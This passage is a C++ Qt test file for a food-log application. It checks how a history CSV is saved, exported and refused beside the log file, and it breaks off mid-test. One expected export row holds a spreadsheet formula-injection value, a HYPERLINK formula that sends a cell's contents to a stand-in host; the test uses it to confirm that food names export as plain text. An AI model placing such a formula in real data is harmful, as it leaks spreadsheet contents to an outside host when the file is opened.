#include "app/VoskelIdentity.h"
#include "foodtable/FoodTable.h"
#include "log/FoodInfo.h"
#include "log/History.h"
#include "log/HistoryFile.h"
#include "log/KnownHistory.h"
#include "log/VoskelDoc.h"
#include "platform/core/Archive.h"
#include "platform/core/Clock.h"
#include "platform/ui/DocTemplate.h"
#include "platform/ui/FileDialog.h"
#include "platform/ui/MessageBox.h"
#include "res/resource.h"
#include "tests/support/Bytes.h"
#include "tests/support/Datafile.h"
#include "tests/support/DocumentTest.h"
#include "tests/support/Files.h"
#include "tests/support/FixedClock.h"
#include "tests/support/FoodTableTrace.h"
#include "tests/support/LogDocument.h"
#include "tests/support/Prompts.h"
#include "tests/support/WrittenHistory.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QProcess>
#include <QTemporaryDir>
#include <QTest>

#include <ctime>
#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

namespace {

// 22 December 2026, 14:30:00, and the midnight 48 days before it.
const COleDateTime kNow(2026, 12, 22, 14, 30, 0);
const double kCutoff = historyCutoff(kNow);
constexpr double kSecond = 1.0 / 86400.0;

CFoodInfo food(const char* name, double date, double servings = 1.0)
{
    return CFoodInfo(CString(name), CString("Meat"), COleDateTime(date), servings, servings * 22.5);
}

void add(CVoskelDoc& doc, const CFoodInfo& entry) { doc.AddEntry(entry); }

// The bytes of a history holding these entries, in this order.
QByteArray historyBytes(const std::vector<CFoodInfo>& entries)
{
    History history;
    for (const CFoodInfo& entry : entries)
        history.append(entry);
    return QByteArray::fromStdString(history.bytes());
}

// The bytes the log file of doc takes at this moment, history or not.
QByteArray logBytes(CVoskelDoc& doc)
{
    CArchive archive;
    doc.Serialize(archive);
    return bytes(archive);
}

// The file's identity and last change: a file written again, even with the
// same bytes, is another file (a save renames a new one over it).
struct Written {
    ino_t inode = 0;
    qint64 changed = 0;
    bool operator==(const Written&) const = default;
};

Written written(const QString& path)
{
    struct stat status {};
    if (::stat(QFile::encodeName(path).constData(), &status) != 0)
        return {};
    return {status.st_ino, qint64(status.st_mtim.tv_sec) * 1000000000 + status.st_mtim.tv_nsec};
}

QString historyOf(const QString& logPath) { return QString::fromStdString(historyPathFor(logPath.toStdString())); }

QByteArray logFixture(const char* name)
{
    return readFile(QStringLiteral(VOSKEL_SOURCE_DIR "/tests/log/data/") + name);
}

} // namespace

class TestLogHistory : public DocumentTest {
    Q_OBJECT
public:
    TestLogHistory() : DocumentTest(kNow) {}

private slots:
    void initTestCase();
    void cleanupTestCase();

    void historyPathBesideTheLog_data();
    void historyPathBesideTheLog();
    void saveKeepsWhatTheCutoffLeavesOut();
    void editsAndDeletionsReachTheHistory();
    void openedLogSavedAgainDoublesNothing();
    void saveAsTakesTheHistoryAlong();
    void failedLogLeavesTheHistoryAsItWas();
    void openingWritesNothing();
    void filesBesideTheLogTakeItsPermissions_data();
    void filesBesideTheLogTakeItsPermissions();
    void exportRoundTrip();
    void exportAsksForTheFile();
    void exportRefusesTheLogAndItsHistory_data();
    void exportRefusesTheLogAndItsHistory();
    void exportFromTheCommandLine();
    void reopenedLogEditsItsArchivedEntries();
    void saveAsRefusesAHistory_data();
    void saveAsRefusesAHistory();
    void damagedHistoryKeptAside_data();
    void damagedHistoryKeptAside();
    void formulaNamesExportAsText();
    void twoCopiesOnOneLog();
    void historyTouchedSinceIsReadAgain_data();
    void historyTouchedSinceIsReadAgain();
    void recordTheLogFileKeepsLeavesTheHistory();
    void knownHistoryReadsAgainWhenTheFileChanged_data();
    void knownHistoryReadsAgainWhenTheFileChanged();

private:
    QString path(const QString& name) const { return m_dir.filePath(name); }

    QTemporaryDir m_dir;
    SilencedTrace m_trace;
};

void TestLogHistory::initTestCase()
{
    installVoskelIdentity();
    QVERIFY(m_dir.isValid());
    // The program's string table names the log's ending that Save As adds.
    installVoskelIdentity();
    registerLogClasses();
    writeDatafile();
}

void TestLogHistory::cleanupTestCase() { freeFoodTable(); }

void TestLogHistory::historyPathBesideTheLog_data()
{
    QTest::addColumn<QString>("log");
    QTest::addColumn<QString>("history");
    QTest::newRow("NAME.upf") << "/home/u/week.upf"
                              << "/home/u/week.history.csv";
    QTest::newRow("ending in capitals") << "/home/u/week.UPF"
                                        << "/home/u/week.history.csv";
    QTest::newRow("no ending") << "/home/u/week"
                               << "/home/u/week.history.csv";
    QTest::newRow("another ending") << "week.dat"
                                    << "week.dat.history.csv";
    QTest::newRow("a folder named like a log") << "/home/u.upf/week"
                                               << "/home/u.upf/week.history.csv";
    QTest::newRow("only the ending") << "/home/u/.upf"
                                     << "/home/u/.history.csv";
}

void TestLogHistory::historyPathBesideTheLog()
{
    QFETCH(QString, log);
    QFETCH(QString, history);
    QCOMPARE(historyOf(log), history);
}

// The history gets exactly what the log file leaves out, in the history's
// order, and the log file's bytes are those of a save without history.
void TestLogHistory::saveKeepsWhatTheCutoffLeavesOut()
{
    auto doc = makeDocument();
    const CFoodInfo atCutoff = food("Beef", kCutoff);
    const CFoodInfo secondBefore = food("Beef", kCutoff - kSecond);
    const CFoodInfo old
        = CFoodInfo("Caf\xe9, \"cr\xe8me\"\nbr\xfbl\xe9", "Dessert", COleDateTime(kCutoff - 30.25), 2.0, 8.5);
    for (const CFoodInfo& entry : {old, secondBefore, secondBefore, atCutoff, food("Beef", kNow.m_dt)})
        add(*doc, entry);
    const QString log = path("save.upf");
    const QByteArray upf = logBytes(*doc);

    QVERIFY(doc->OnSaveDocument(log.toStdString()));
    QCOMPARE(m_messages, QStringList());
    QCOMPARE(readFile(log), upf);
    const QByteArray expected = historyBytes({old, secondBefore, secondBefore});
    QCOMPARE(readFile(historyOf(log)), expected);

    // Saved again, a day later with one more entry aged: only that one is added.
    const Written first = written(historyOf(log));
    QVERIFY(doc->OnSaveDocument(log.toStdString()));
    QCOMPARE(written(historyOf(log)), first);
    Clock::setFixed(COleDateTime(kNow.m_dt + 1.0));
    QVERIFY(doc->OnSaveDocument(log.toStdString()));
    QCOMPARE(readFile(historyOf(log)), historyBytes({old, secondBefore, secondBefore, atCutoff}));
    QCOMPARE(readFile(log), logBytes(*doc));
}

void TestLogHistory::editsAndDeletionsReachTheHistory()
{
    auto doc = makeDocument();
    const CFoodInfo kept = food("Beef", kCutoff - 3);
    const CFoodInfo edited = food("Salmon", kCutoff - 2);
    const CFoodInfo deleted = food("Pork", kCutoff - 1);
    for (const CFoodInfo& entry : {kept, edited, deleted, food("Beef", kNow.m_dt)})
        add(*doc, entry);
    const QString log = path("edits.upf");
    QVERIFY(doc->OnSaveDocument(log.toStdString()));
    QCOMPARE(readFile(historyOf(log)), historyBytes({kept, edited, deleted}));

    // The head is the newest entry: Pork, Salmon and Beef follow it.
    doc->RemoveEntry(1);
    QCOMPARE(doc->GetEntries()->GetAt(1)->GetFoodName(), CString("Salmon"));
    doc->ReplaceEntry(1, CFoodInfo("Salmon", "Fish", COleDateTime(kCutoff - 2), 1.5, 29.85));
    QVERIFY(doc->OnSaveDocument(log.toStdString()));
    QCOMPARE(readFile(historyOf(log)),
             historyBytes({kept, CFoodInfo("Salmon", "Fish", COleDateTime(kCutoff - 2), 1.5, 29.85)}));
}

// A log opened again holds the entries its last save left in its file; those
// that have aged since are the history's already when an older copy of the
// file is opened beside a newer history.
void TestLogHistory::openedLogSavedAgainDoublesNothing()
{
    const QString log = path("reopened.upf");
    const QString older = path("reopened-older.upf");
    const CFoodInfo aging = food("Beef", kCutoff + 0.5);
    {
        auto doc = makeDocument();
        add(*doc, food("Salmon", kCutoff - 5));
        add(*doc, aging);
        QVERIFY(doc->OnSaveDocument(log.toStdString()));
        QVERIFY(QFile::copy(log, older));
        Clock::setFixed(COleDateTime(kNow.m_dt + 1.0));
        QVERIFY(doc->OnSaveDocument(log.toStdString()));
    }
    const QByteArray history = readFile(historyOf(log));
    QCOMPARE(history, historyBytes({food("Salmon", kCutoff - 5), aging}));
    // The older copy put back in the log's place still holds the aged entry.
    QVERIFY(QFile::remove(log));
    QVERIFY(QFile::rename(older, log));
    auto doc = makeDocument();
    QVERIFY(doc->OnOpenDocument(log.toStdString()));
    QCOMPARE(doc->GetEntries()->GetCount(), std::size_t(1));
    const Written before = written(historyOf(log));
    QVERIFY(doc->OnSaveDocument(log.toStdString()));
    QCOMPARE(written(historyOf(log)), before);
    QCOMPARE(readFile(historyOf(log)), history);
}

void TestLogHistory::saveAsTakesTheHistoryAlong()
{
    auto docTemplate = makeLogTemplate();
    auto* doc = static_cast<CVoskelDoc*>(docTemplate->OpenNewDocument());
    QVERIFY(doc);
    const CFoodInfo archived = food("Beef", kCutoff - 4);
    add(*doc, archived);
    add(*doc, food("Salmon", kNow.m_dt));
    const QString first = path("first.upf");
    QVERIFY(doc->DoSave(first.toStdString()));
    const QByteArray firstHistory = readFile(historyOf(first));
    QCOMPARE(firstHistory, historyBytes({archived}));

    // To a new name: the history goes with it; the first file's stays.
    m_fileAnswers << path("second");
    QVERIFY(doc->DoSave(CString()));
    QCOMPARE(QString::fromStdString(doc->GetPathName()), path("second.upf"));
    QCOMPARE(readFile(historyOf(path("second.upf"))), firstHistory);
    QCOMPARE(readFile(historyOf(first)), firstHistory);
    QCOMPARE(m_messages, QStringList());

    // Over a log that has a history of its own: this log's history takes its
    // place, and the other stays beside it as a file of its own.
    const CFoodInfo otherLogs = food("Pork", kCutoff - 9);
    const QString third = path("third.upf");
    writeFile(third, "an older log");
    writeFile(historyOf(third), historyBytes({otherLogs}));
    m_fileAnswers << third;
    m_answers << IDYES; // replace third.upf
    QVERIFY(doc->DoSave(CString()));
    QCOMPARE(readFile(historyOf(third)), firstHistory);
    const QString aside = path("third.history.replaced.csv");
    QCOMPARE(readFile(aside), historyBytes({otherLogs}));
    QCOMPARE(m_messages,
             (QStringList{"third.upf already exists.\nDo you want to replace it?",
                          "The history that stood beside \"" + third
                              + "\" belongs to another log: it was not merged into this log's and is kept as \"" + aside
                              + "\"."}));

    // From then on the log's edits reach the new name's history alone.
    doc->ReplaceEntry(doc->GetEntries()->GetCount() - 1,
                      CFoodInfo("Beef", "Meat", COleDateTime(kCutoff - 4), 3.0, 67.5));
    QVERIFY(doc->DoFileSave());
    QCOMPARE(readFile(historyOf(third)), historyBytes({food("Beef", kCutoff - 4, 3.0)}));
    QCOMPARE(readFile(historyOf(path("second.upf"))), firstHistory);

    // The archived entry deleted, then saved over the first log: what the
    // user replaces is replaced, and the entry does not come back from the
    // first log's history, which is kept aside whole.
    doc->RemoveEntry(1);
    m_messages.clear();
    m_fileAnswers << first;
    m_answers << IDYES;
    QVERIFY(doc->DoSave(CString()));
    QVERIFY(!QFile::exists(historyOf(first)));
    QCOMPARE(readFile(path("first.history.replaced.csv")), firstHistory);
    QCOMPARE(m_messages.size(), 2);
    const QString out = path("first-export.csv");
    QVERIFY(doc->historyKeeper().exportCsv(out.toStdString()));
    QCOMPARE(readFile(out), historyBytes({food("Salmon", kNow.m_dt)}));
}

// A log file that cannot be written after its history was put in place:
// the history is put back as it was (or the new one taken away), and no file
// of the save stays behind.
void TestLogHistory::failedLogLeavesTheHistoryAsItWas()
{
    const QString dir = path("blocked");
    QVERIFY(QDir().mkpath(dir));
    auto doc = makeDocument();
    const CFoodInfo archived = food("Beef", kCutoff - 4);
    add(*doc, archived);
    const QString log = dir + "/blocked.upf";
    QVERIFY(QDir().mkpath(log));
    QVERIFY(!doc->OnSaveDocument(log.toStdString()));
    QVERIFY(doc->IsModified());
    QCOMPARE(m_messages.size(), 1);
    QVERIFY2(m_messages[0].startsWith("Cannot save \"" + log + "\""), qPrintable(m_messages[0]));
    QVERIFY(!QFile::exists(historyOf(log)));

    QVERIFY(QDir(log).removeRecursively());
    QVERIFY(doc->OnSaveDocument(log.toStdString()));
    const QByteArray history = readFile(historyOf(log));
    QCOMPARE(history, historyBytes({archived}));
    const Written before = written(historyOf(log));

    // A second archived entry, and the log file's place taken by a folder.
    add(*doc, food("Pork", kCutoff - 2));
    QVERIFY(QFile::remove(log));
    QVERIFY(QDir().mkpath(log));
    m_messages.clear();
    QVERIFY(!doc->OnSaveDocument(log.toStdString()));
    QCOMPARE(m_messages.size(), 1);
    QVERIFY2(m_messages[0].startsWith("Cannot save \"" + log + "\""), qPrintable(m_messages[0]));
    QCOMPARE(readFile(historyOf(log)), history);
    QCOMPARE(written(historyOf(log)).inode, before.inode);
    QCOMPARE(QDir(dir).entryList(QDir::Files | QDir::Hidden), QStringList{"blocked.history.csv"});

    // A history that is a link to a file elsewhere: that file is put back,
    // and the link stays a link.
    const QString elsewhere = path("blocked-elsewhere.csv");
    QVERIFY(QFile::rename(historyOf(log), elsewhere));
    QVERIFY(QFile::link(elsewhere, historyOf(log)));
    QVERIFY(!doc->OnSaveDocument(log.toStdString()));
    QCOMPARE(readFile(elsewhere), history);
    QCOMPARE(QFileInfo(historyOf(log)).symLinkTarget(), elsewhere);

    QVERIFY(QDir(log).removeRecursively());
    QVERIFY(doc->OnSaveDocument(log.toStdString()));
    QCOMPARE(readFile(historyOf(log)), historyBytes({archived, food("Pork", kCutoff - 2)}));
    QCOMPARE(readFile(log), logBytes(*doc));
}

// Opening a log, with or without a history, writes nothing; a log whose
// entries are all recent saves without one.
void TestLogHistory::filesBesideTheLogTakeItsPermissions_data()
{
    QTest::addColumn<int>("logMode");
    QTest::addColumn<int>("historyMode"); // an existing history's bits, 0 for a new one
    QTest::newRow("a private log's new history") << 0600 << 0;
    QTest::newRow("a group-readable log's new history") << 0640 << 0;
    QTest::newRow("an existing history keeps its own bits") << 0600 << 0644;
}

// A new history and an export are as private as the log beside them, past
// the umask; a file that is there keeps its own bits, the log too.
void TestLogHistory::filesBesideTheLogTakeItsPermissions()
{
    QFETCH(int, logMode);
    QFETCH(int, historyMode);
    const mode_t umaskBefore = ::umask(022);
    const auto modeOf = [](const QString& file) {
        struct stat status {};
        return ::stat(QFile::encodeName(file).constData(), &status) == 0 ? int(status.st_mode & 07777) : -1;
    };
    const QString dir = path(QStringLiteral("modes-%1-%2").arg(logMode, 0, 8).arg(historyMode, 0, 8));
    QVERIFY(QDir().mkpath(dir));
    const QString log = dir + "/r.upf";
    auto doc = makeDocument();
    add(*doc, food("Beef", kNow.m_dt));
    if (historyMode)
        add(*doc, food("Salmon", kCutoff - 4));
    QVERIFY(doc->DoSave(log.toStdString()));
    QCOMPARE(QFileInfo::exists(historyOf(log)), historyMode != 0);
    QCOMPARE(::chmod(QFile::encodeName(log).constData(), mode_t(logMode)), 0);
    if (historyMode)
        QCOMPARE(::chmod(QFile::encodeName(historyOf(log)).constData(), mode_t(historyMode)), 0);

    add(*doc, food("Tuna", kCutoff - 2));
    QVERIFY(doc->DoSave(log.toStdString()));
    QCOMPARE(modeOf(log), logMode);
    QCOMPARE(modeOf(historyOf(log)), historyMode ? historyMode : logMode);
    QVERIFY(doc->historyKeeper().exportCsv((dir + "/r.csv").toStdString()));
    QCOMPARE(modeOf(dir + "/r.csv"), logMode);
    ::umask(umaskBefore);
}

void TestLogHistory::openingWritesNothing()
{
    const QString dir = path("untouched");
    QVERIFY(QDir().mkpath(dir));
    const QString withHistory = dir + "/kept.upf";
    const QString without = dir + "/recent.upf";
    {
        auto doc = makeDocument();
        add(*doc, food("Beef", kCutoff - 4));
        add(*doc, food("Beef", kNow.m_dt));
        QVERIFY(doc->OnSaveDocument(withHistory.toStdString()));
        doc->RemoveEntry(1);
        QVERIFY(doc->OnSaveDocument(without.toStdString()));
    }
    QCOMPARE(QDir(dir).entryList(QDir::Files), (QStringList{"kept.history.csv", "kept.upf", "recent.upf"}));
    std::vector<std::pair<QByteArray, Written>> before;
    for (const QString& name : QDir(dir).entryList(QDir::Files))
        before.emplace_back(readFile(dir + "/" + name), written(dir + "/" + name));

    Clock::setFixed(COleDateTime(kNow.m_dt + 100.0));
    for (const QString& log : {withHistory, without}) {
        auto doc = makeDocument();
        QVERIFY(doc->OnOpenDocument(log.toStdString()));
    }
    std::vector<std::pair<QByteArray, Written>> after;
    for (const QString& name : QDir(dir).entryList(QDir::Files))
        after.emplace_back(readFile(dir + "/" + name), written(dir + "/" + name));
    QVERIFY(after == before);
    QCOMPARE(m_messages, QStringList());
}

// The log's entries and its history, each once, oldest first; the file read
// back as a log exports to the same bytes.
void TestLogHistory::exportRoundTrip()
{
    auto doc = makeDocument();
    const CFoodInfo archived = food("Beef", kCutoff - 4);
    const CFoodInfo twin = CFoodInfo("Sub 6\", \"toasted\"", "Deli\r\n\xe9", COleDateTime(kCutoff - 2), 1.0, 20.0);
    const CFoodInfo recent = food("Salmon", kNow.m_dt - 1);
    const CFoodInfo otherLogs = food("Pork", kCutoff - 9);
    for (const CFoodInfo& entry : {recent, archived, twin, twin})
        add(*doc, entry);
    const QString log = path("export.upf");
    QVERIFY(doc->DoSave(log.toStdString()));
    // Another log's entry joins the history, as another copy saving it leaves it.
    writeFile(historyOf(log), historyBytes({otherLogs, archived, twin, twin}));

    const QString out = path("export.csv");
    QVERIFY(doc->historyKeeper().exportCsv(out.toStdString()));
    QCOMPARE(m_messages, QStringList());
    const QByteArray exported = readFile(out);
    QCOMPARE(exported, historyBytes({otherLogs, archived, twin, twin, recent}));

    // Read back, every entry is the one exported, to the bit.
    const History rows = History::parse(exported.toStdString());
    auto again = makeDocument();
    for (std::size_t i = 0; i < rows.size(); ++i)
        again->AddEntry(rows[i].toFoodInfo());
    const QString copy = path("export-again.csv");
    QVERIFY(again->historyKeeper().exportCsv(copy.toStdString()));
    QCOMPARE(readFile(copy), exported);
}

// File > Export CSV: the file dialog offers a name beside the log, ".csv"
// goes on a name typed without one, and the question is about that file.
void TestLogHistory::exportAsksForTheFile()
{
    auto doc = makeDocument();
    add(*doc, food("Beef", kNow.m_dt));
    const QString log = path("asks.upf");
    QVERIFY(doc->OnSaveDocument(log.toStdString()));
    doc->SetPathName(log.toStdString());
    const QString target = path("asks-out.csv");
    writeFile(target, "older");

    m_fileAnswers << path("asks-out") << path("asks-out");
    m_answers << IDNO << IDYES;
    QVERIFY(doc->OnCmdMsg(ID_FILE_EXPORT_CSV));
    QCOMPARE(m_fileRequests.size(), 2);
    QCOMPARE(QString::fromStdString(m_fileRequests[0].initial), path("asks.csv"));
    QCOMPARE(m_fileRequests[0].defaultExt, CString(".csv"));
    QVERIFY(!m_fileRequests[0].open);
    QCOMPARE(m_fileRequests[0].filter, CString("CSV Files (*.csv)"));
    QCOMPARE(m_messages,
             (QStringList{"asks-out.csv already exists.\nDo you want to replace it?",
                          "asks-out.csv already exists.\nDo you want to replace it?"}));
    QCOMPARE(readFile(target), historyBytes({food("Beef", kNow.m_dt)}));
    QVERIFY(!QFile::exists(path("asks-out")));
    // Cancelled: nothing written.
    QVERIFY(QFile::remove(target));
    QVERIFY(doc->OnCmdMsg(ID_FILE_EXPORT_CSV));
    QVERIFY(!QFile::exists(target));
}

void TestLogHistory::exportRefusesTheLogAndItsHistory_data()
{
    QTest::addColumn<QString>("target");
    QTest::addColumn<QString>("reason");
    QTest::newRow("the log") << "refused.upf"
                             << "it is the log";
    QTest::newRow("a link to the log") << "link-to-log.csv"
                                       << "it is the log";
    QTest::newRow("the log's history") << "refused.history.csv"
                                       << "it is the history of the log";
    QTest::newRow("a folder") << "refused-folder"
                              << "the file cannot be written (it is a folder, not a file)";
    // Written beside it and renamed, the export would put a file in its place.
    QTest::newRow("a pipe") << "refused-pipe"
                            << "the file cannot be written (it is a pipe, not a file)";
    QTest::newRow("a missing folder") << "no/such/out.csv"
                                      << "the file cannot be written";
}

void TestLogHistory::exportRefusesTheLogAndItsHistory()
{
    QFETCH(QString, target);
    QFETCH(QString, reason);
    const QString dir = path("refusals");
    QVERIFY(QDir().mkpath(dir + "/refused-folder"));
    if (!QFileInfo::exists(dir + "/refused-pipe"))
        QCOMPARE(::mkfifo(QFile::encodeName(dir + "/refused-pipe").constData(), 0600), 0);
    auto doc = makeDocument();
    add(*doc, food("Beef", kCutoff - 4));
    add(*doc, food("Beef", kNow.m_dt));
    const QString log = dir + "/refused.upf";
    QVERIFY(doc->DoSave(log.toStdString()));
    m_messages.clear();
    QFile::remove(dir + "/link-to-log.csv");
    QVERIFY(QFile::link(log, dir + "/link-to-log.csv"));
    const QByteArray logBefore = readFile(log);
    const QByteArray historyBefore = readFile(historyOf(log));
    const QStringList filesBefore
        = QDir(dir).entryList(QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot);

    QVERIFY(!doc->historyKeeper().exportCsv((dir + "/" + target).toStdString()));
    QCOMPARE(m_messages.size(), 1);
    QVERIFY2(m_messages[0].startsWith("Cannot export to \"" + dir + "/" + target + "\": " + reason),
             qPrintable(m_messages[0]));
    QCOMPARE(readFile(log), logBefore);
    QCOMPARE(readFile(historyOf(log)), historyBefore);
    QCOMPARE(QDir(dir).entryList(QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot), filesBefore);
    struct stat pipe {};
    QVERIFY(::stat(QFile::encodeName(dir + "/refused-pipe").constData(), &pipe) == 0 && S_ISFIFO(pipe.st_mode));
}

// voskel --export-csv OUT LOG: the same file as File > Export CSV, without a
// window, a food table or a trace; exit 1 with a message when the log cannot
// be read or OUT written. "-" as OUT is standard output.
void TestLogHistory::exportFromTheCommandLine()
{
    const QString dir = path("command-line");
    QVERIFY(QDir().mkpath(dir));
    auto doc = makeDocument();
    add(*doc, food("Beef", kCutoff - 4));
    add(*doc, food("Salmon", kNow.m_dt));
    const QString log = dir + "/week.upf";
    QVERIFY(doc->DoSave(log.toStdString()));
    QVERIFY(doc->historyKeeper().exportCsv((dir + "/expected.csv").toStdString()));
    const QByteArray logBefore = readFile(log);

    QByteArray output;
    QString outputFile;
    const auto run = [&](const QStringList& arguments) -> std::pair<int, QString> {
        QProcess voskel;
        voskel.setWorkingDirectory(dir);
        if (!outputFile.isEmpty())
            voskel.setStandardOutputFile(outputFile);
        QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
        environment.remove(QStringLiteral("QT_QPA_PLATFORM"));
        environment.remove(QStringLiteral("DISPLAY"));
        environment.remove(QStringLiteral("WAYLAND_DISPLAY"));
        voskel.setProcessEnvironment(environment);
        voskel.start(QStringLiteral(VOSKEL_BINARY), arguments);
        if (!voskel.waitForFinished(60000))
            return {-1, QStringLiteral("voskel did not finish")};
        output = voskel.readAllStandardOutput();
        return {voskel.exitStatus() == QProcess::NormalExit ? voskel.exitCode() : -1,
                QString::fromLocal8Bit(voskel.readAllStandardError())};
    };

    // Without a display, as from a cron job, and in a folder without a food table.
    QVERIFY(!QFile::exists(dir + "/datafile"));
    auto [status, errors] = run({"--export-csv", "out.csv", "week.upf"});
    QCOMPARE(status, 0);
    QCOMPARE(errors, QString());
    QCOMPARE(output, QByteArray());
    QCOMPARE(readFile(dir + "/out.csv"), readFile(dir + "/expected.csv"));

    std::tie(status, errors) = run({"--export-csv", "-", "week.upf"});
    QCOMPARE(status, 0);
    QCOMPARE(errors, QString());
    QCOMPARE(output, readFile(dir + "/expected.csv"));
    QVERIFY(!QFile::exists(dir + "/-"));
    // A standard output that takes nothing: a failure, and why.
    outputFile = QStringLiteral("/dev/full");
    std::tie(status, errors) = run({"--export-csv", "-", "week.upf"});
    outputFile.clear();
    QCOMPARE(status, 1);
    QVERIFY2(errors.startsWith("voskel: Cannot export to \"-\": the file cannot be written (No space left on device)"),
             qPrintable(errors));

    std::tie(status, errors) = run({"--export-csv", "out.csv", "missing.upf"});
    QCOMPARE(status, 1);
    QVERIFY2(errors.startsWith("voskel: Cannot open \"missing.upf\""), qPrintable(errors));

    std::tie(status, errors) = run({"--export-csv", "no/such/folder/out.csv", "week.upf"});
    QCOMPARE(status, 1);
    QVERIFY2(errors.startsWith("voskel: Cannot export to \"no/such/folder/out.csv\": the file cannot be written"),
             qPrintable(errors));

    std::tie(status, errors) = run({"--export-csv", "week.upf", "week.upf"});
    QCOMPARE(status, 1);
    QVERIFY2(errors.startsWith("voskel: Cannot export to \"week.upf\": it is the log"), qPrintable(errors));
    QCOMPARE(readFile(log), logBefore);

    std::tie(status, errors) = run({"--export-csv", "out.csv"});
    QCOMPARE(status, 2);
    QVERIFY2(errors.contains("--export-csv needs the name of a log file"), qPrintable(errors));
}

// Entries in both the log file and its history (an older copy of the log put
// back, a second copy that saved): opened again, the log knows them for its
// own, so an edit or deletion reaches the history, and nothing is doubled,
// also after a spreadsheet saved the history back.
void TestLogHistory::reopenedLogEditsItsArchivedEntries()
{
    const QString log = path("reopened-edits.upf");
    const QString older = path("reopened-edits-older.upf");
    const std::vector<CFoodInfo> archived = writtenEntries();
    const CFoodInfo recent = food("Egg", kNow.m_dt - 1);
    {
        // Saved when all of it was recent, then again once October aged.
        Clock::setFixed(COleDateTime(2026, 10, 20, 12, 0, 0));
        auto doc = makeDocument();
        add(*doc, recent);
        for (auto entry = archived.rbegin(); entry != archived.rend(); ++entry)
            add(*doc, *entry);
        QVERIFY(doc->DoSave(log.toStdString()));
        QVERIFY(QFile::copy(log, older));
        m_clock.restore();
        QVERIFY(doc->DoSave(log.toStdString()));
        QCOMPARE(QString::fromLatin1(readFile(historyOf(log))), QString::fromLatin1(logFixture("written.history.csv")));
    }
    QVERIFY(QFile::remove(log));
    QVERIFY(QFile::rename(older, log));
    writeFile(historyOf(log), logFixture("libreoffice-saved.history.csv"));
    const QByteArray spreadsheet = readFile(historyOf(log));

    const QString out = path("reopened-edits.csv");
    {
        auto doc = makeDocument();
        QVERIFY(doc->OnOpenDocument(log.toStdString()));
        QCOMPARE(doc->historyKeeper().claimOn(History::parse(readFile(historyOf(log)).toStdString())).size(),
                 archived.size());
        QVERIFY(doc->DoFileSave());
        QCOMPARE(readFile(historyOf(log)), spreadsheet);
        QVERIFY(doc->historyKeeper().exportCsv(out.toStdString()));
        QCOMPARE(History::parse(readFile(out).toStdString()).size(), archived.size() + 1);

        // Beef deleted, the salmon's servings edited (the head is the newest).
        const CFoodInfo* salmon = doc->GetEntries()->GetAt(1);
        QCOMPARE(salmon->GetFoodName(), CString("Salmon, 3oz"));
        doc->ReplaceEntry(1, CFoodInfo("Salmon, 3oz", "Fish", salmon->GetDate(), 2.0, 43.8));
        doc->RemoveEntry(0);
        QVERIFY(doc->DoFileSave());
    }
    auto doc = makeDocument();
    QVERIFY(doc->OnOpenDocument(log.toStdString()));
    QVERIFY(doc->historyKeeper().exportCsv(out.toStdString()));
    const History exported = History::parse(readFile(out).toStdString());
    QStringList names;
    for (std::size_t i = 0; i < exported.size(); ++i)
        names << QString::fromStdString(std::string(exported[i].foodName));
    QCOMPARE(names,
             (QStringList{"Salmon, 3oz", "=HYPERLINK(\"http://x.test/?\"&A2;\"x\")", "'Nduja", "-10% fat", "Egg"}));
    QCOMPARE(exported[0].servings, 2.0);
    QCOMPARE(m_messages, QStringList());
}

void TestLogHistory::saveAsRefusesAHistory_data()
{
    QTest::addColumn<QString>("target");
    QTest::addColumn<QString>("owner");
    QTest::newRow("the log's own history") << "own.history.csv"
                                           << "own.upf";
    QTest::newRow("another log's history") << "other.history.csv"
                                           << "other.upf";
    QTest::newRow("its ending in capitals") << "caps.history.csv"
                                            << "caps.UPF";
    QTest::newRow("a log named without an ending") << "plain.history.csv"
                                                   << "plain";
}

// Save As never writes a log over a history, which every later save and
// export would then fail to read.
void TestLogHistory::saveAsRefusesAHistory()
{
    QFETCH(QString, target);
    QFETCH(QString, owner);
    const QString dir = path("save-as-refusals");
    QVERIFY(QDir().mkpath(dir));
    const CFoodInfo archived = food("Beef", kCutoff - 4);
    {
        auto other = makeDocument();
        add(*other, archived);
        for (const QString& name : {QStringLiteral("other.upf"), QStringLiteral("caps.UPF"), QStringLiteral("plain")})
            QVERIFY(other->DoSave((dir + "/" + name).toStdString()));
    }
    auto docTemplate = makeLogTemplate();
    auto* doc = static_cast<CVoskelDoc*>(docTemplate->OpenNewDocument());
    add(*doc, archived);
    add(*doc, food("Salmon", kNow.m_dt));
    QVERIFY(doc->DoSave((dir + "/own.upf").toStdString()));
    const QByteArray before = readFile(dir + "/" + target);
    QVERIFY(!before.isEmpty());
    m_messages.clear();

    m_fileAnswers << dir + "/" + target;
    m_answers << IDYES; // replace it
    QVERIFY(!doc->DoSave(CString()));
    QCOMPARE(m_messages.size(), 2);
    QCOMPARE(m_messages[1],
             "Cannot save \"" + dir + "/" + target + "\": it is the history of the log \"" + dir + "/" + owner
                 + "\", which the save would overwrite. The log is still open and has not been saved.");
    QCOMPARE(readFile(dir + "/" + target), before);
    QCOMPARE(QString::fromStdString(doc->GetPathName()), dir + "/own.upf");
}

void TestLogHistory::damagedHistoryKeptAside_data()
{
    QTest::addColumn<QByteArray>("damaged");
    QTest::addColumn<bool>("saveAs");
    QTest::addColumn<bool>("aged");
    QTest::addColumn<QString>("fault");
    const QByteArray pork = historyBytes({food("Pork", kCutoff - 9)}).mid(int(History::kHeading.size()) + 2);
    QTest::newRow("a heading alone, nothing to move")
        << QByteArray("Date;Food\n") << false << false
        << "line 1: it is not the heading of a history file (" + QString::fromLatin1(History::kHeading.data()) + ")";
    QTest::newRow("a damaged line, an entry to move") << QByteArray(History::kHeading.data()) + "\r\nx,y\r\n"
            + pork << false << true << "line 2: it has 2 fields where a history line has 7";
    QTest::newRow("Save As from a log whose history is damaged") << QByteArray(History::kHeading.data()) + "\r\n" + pork
            + "\"\r\n" << true << true << "line 3: the quoted text of field 1 (Date) never ends";
}

// A damaged history never blocks a save: it stays beside the log as it was,
// under a name of its own that the message names once, and what can be read
// of it goes on in the new history.
void TestLogHistory::damagedHistoryKeptAside()
{
    QFETCH(QByteArray, damaged);
    QFETCH(bool, saveAs);
    QFETCH(bool, aged);
    QFETCH(QString, fault);
    const QString dir = path("damaged-" + QString::fromLatin1(QTest::currentDataTag()).replace(' ', '-'));
    QVERIFY(QDir().mkpath(dir));
